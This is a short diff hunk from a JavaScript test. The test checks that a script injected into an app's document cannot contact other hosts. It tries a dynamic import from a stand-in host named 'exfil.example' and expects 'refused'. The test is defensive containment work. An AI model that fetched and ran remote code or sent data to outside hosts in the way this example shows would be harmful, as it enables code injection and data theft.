@@ -47,7 +47,8 @@ test("a script injected into the app's document reaches no other host and cannot
       () => 'sent',
       () => 'refused',
     );
-    const imported = await import(/* @vite-ignore */ 'https://exfil.example/module.js').then(
+    const moduleUrl = 'https://exfil.example/module.js';
+    const imported = await import(/* @vite-ignore */ moduleUrl).then(
       () => 'ran',
       () => 'refused',
     );
